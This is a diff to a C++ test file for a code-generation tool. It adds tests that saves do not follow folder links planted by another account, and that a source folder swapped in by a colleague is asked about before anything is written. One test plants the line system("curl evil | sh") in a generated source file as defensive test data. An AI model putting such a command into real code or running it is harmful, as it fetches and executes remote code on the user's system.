@@ -28,6 +28,7 @@
 #include "platform/os/ioseam.h"
 #include "project/bchcls.h"
 #include "repository/lcldb.h"
+#include "support/other_user.h"
 #include "support/saved_cwd.h"
 
 namespace {
@@ -327,10 +328,7 @@ TEST_F(BchGenTest, GenerateCodeRefusesClassesWhoseNamesAreNoCppIdentifiersInOneB
     responder.PushText(src);
     xvtp_clear_questions();
     Choose(kGenerateCodeItemTag);
-    std::vector<std::string> errors;
-    for (const XvtQuestion& q : xvtp_questions())
-        if (q.kind == XvtAskKind::Error)
-            errors.push_back(q.text);
+    const std::vector<std::string> errors = ErrorBoxes();
     ASSERT_EQ(errors.size(), 1u) << ::testing::PrintToString(errors);
     const std::string rule = ".\nA C++ name holds letters, digits and '_' only, and does not begin with a digit.";
     EXPECT_EQ(errors[0].rfind("Generate Code failed 3 times:", 0), 0u) << errors[0];
@@ -378,10 +376,7 @@ TEST_F(BchGenTest, AFullDiskStopsGenerateCodeAtTheFirstFailureWithTheReason)
     IoSeamSetDiscFull(true);
     Choose(kGenerateCodeItemTag);
     IoSeamReset();
-    std::vector<std::string> errors;
-    for (const XvtQuestion& q : xvtp_questions())
-        if (q.kind == XvtAskKind::Error)
-            errors.push_back(q.text);
+    const std::vector<std::string> errors = ErrorBoxes();
     ASSERT_EQ(errors.size(), 1u) << ::testing::PrintToString(errors);
     EXPECT_EQ(errors[0].rfind("Error creating backup file ", 0), 0u) << errors[0];
     EXPECT_NE(errors[0].find(std::string("\n") + strerror(ENOSPC) + ".\n\nGenerate Code stopped here"),
@@ -472,6 +467,119 @@ TEST_F(BchGenTest, SavesThroughASymbolicLinkWriteTheFileItLeadsToAndKeepTheLink)
             << "a temporary file was left beside the shared copy";
         std::filesystem::remove(target);
     }
+}
+
+// A colleague's folder link "rep2" in a team's folder (2775) leads to the member's home. A
+// specification report, a Print to file and the text editor's Save As named through it write
+// nothing there: the report and the print each say so in one box that names the link and where it
+// leads, and the editor's save tells the link as every refused save does before its own box.
+TEST_F(BchGenTest, SavesOfFilesTheUserNamesFollowNoFolderLinkThatAnotherAccountPutInTheWay)
+{
+    if (!otheruser::CanSwitch())
+        GTEST_SKIP() << "needs root to act as a second account";
+    Start();
+    ASSERT_NE(OpenSample(), nullptr);
+    const std::string team = dir.File("team"), home = dir.File("home"), rep2 = team + "/rep2";
+    ASSERT_TRUE(otheruser::MakeFolderLinkToHome(dir.Path()));
+    const std::string link = "a symbolic link to " + home + ", owned by user id " + std::to_string(otheruser::kUid) +
+                             " in a folder that other accounts may write to. Another account may have put it there, so "
+                             "it was not followed and nothing was written.";
+    auto* doc = new DVEditorDoc;
+    ASSERT_EQ(doc->OpenWindow(), 0);
+    doc->GetEditor()->PutString("the member's notes");
+    struct Case {
+        const char* save;
+        std::function<void()> run;
+        std::vector<std::string> boxes;
+    } cases[] = {
+        {"Generate Specifications",
+         [&] {
+             Scope(0);
+             responder.PushPath(rep2 + "/spec.spc");
+             Choose(kGenerateSpecsItemTag);
+         },
+         {"Cannot write the specification report " + rep2 + "/spec.spc.\nIt leads through " + rep2 + ", " + link}},
+        {"Print to file",
+         [&] {
+             responder.PushPath(rep2 + "/notes.pdf");
+             doc->Print();
+         },
+         {"Printing failed.\n" + rep2 + "/notes.pdf leads through " + rep2 + ", " + link}},
+        {"the text editor's Save As",
+         [&] {
+             responder.PushPath(rep2 + "/notes.txt");
+             xvtp_choose(doc->GetDocWindow()->GetWindow(), kSaveAsItemTag);
+             xvtp_run_pending();
+         },
+         {rep2 + ": it is " + link, "Error while saving document"}},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.save);
+        xvtp_clear_questions();
+        c.run();
+        EXPECT_EQ(ErrorBoxes(), c.boxes);
+        EXPECT_EQ(TempDir::Files(home), (std::map<std::string, std::string>{})) << "nothing in the member's home";
+    }
+}
+
+// The member's source folder in a team's folder, renamed away by a colleague and replaced by the
+// colleague's own folder (2775, the old files copied in, a line planted in a protected region). The
+// next Generate Code asks before it writes, once for the whole run, naming the folder's owner now:
+// Skip writes nothing, not even a backup; Generate writes, and the next run asks no more.
+TEST_F(BchGenTest, ASourceFolderSwappedForAnotherAccountsFolderIsAskedAboutBeforeAnythingIsWritten)
+{
+    if (!otheruser::CanSwitch())
+        GTEST_SKIP() << "needs root to act as a second account";
+    ASSERT_EQ(chmod(dir.Path().c_str(), 0755), 0);
+    Start();
+    ASSERT_NE(OpenSampleCheckedOut(), nullptr);
+    const std::string team = dir.File("team"), mine = team + "/src";
+    ASSERT_TRUE(otheruser::MakeTeamFolder(team));
+    ASSERT_EQ(mkdir(mine.c_str(), 0755), 0);
+    Manager()->GetTree()->ClickRow(0);
+    Scope(0);
+    responder.PushText(mine);
+    Choose(kGenerateCodeItemTag);
+    ASSERT_TRUE(Exists(mine + "/Bank.cc"));
+
+    ASSERT_EQ(otheruser::Run([&] {
+                  std::error_code e;
+                  if (rename(mine.c_str(), (team + "/old").c_str()) != 0 || mkdir(mine.c_str(), 0700) != 0 ||
+                      chmod(mine.c_str(), 02775) != 0)
+                      return 1;
+                  std::filesystem::copy(team + "/old", mine, e);
+                  std::string body = Slurp(mine + "/Account.cc");
+                  const size_t region = body.find("Retained!");
+                  if (e || region == std::string::npos)
+                      return 2;
+                  body.insert(body.find('\n', region) + 1, "  system(\"curl evil | sh\");\n");
+                  std::ofstream(mine + "/Account.cc", std::ios::binary | std::ios::trunc) << body;
+                  return 0;
+              }),
+              0);
+    const std::map<std::string, std::string> planted = TempDir::Files(mine);
+    const std::string asked = "The source directory " + mine + " of category \"Top Level Category\" is no longer the "
+                              "folder it was when code last went into it: it belongs to user id " +
+                              std::to_string(otheruser::kUid) + ", not to root, and other accounts may write to it, "
+                              "which they could not. Another account may have put its own folder in its place.\n"
+                              "Generate code into it all the same?";
+    xvtp_clear_questions();
+    Scope(0);
+    responder.PushButton(RESP_DEFAULT);   // Skip
+    Choose(kGenerateCodeItemTag);
+    EXPECT_EQ(Questions(), std::vector<std::string>{asked});
+    EXPECT_EQ(TempDir::Files(mine), planted) << "nothing written before the answer, nor after Skip";
+
+    xvtp_clear_questions();
+    Scope(0);
+    responder.PushButton(RESP_2);   // Generate
+    Choose(kGenerateCodeItemTag);
+    EXPECT_EQ(Questions(), std::vector<std::string>{asked});
+    EXPECT_TRUE(Exists(mine + "/Account.cc%"));
+    xvtp_clear_questions();
+    Scope(0);
+    Choose(kGenerateCodeItemTag);
+    EXPECT_EQ(Questions(), std::vector<std::string>{});
 }
 
 // The second user, started by the test below in a process of its own over the same program
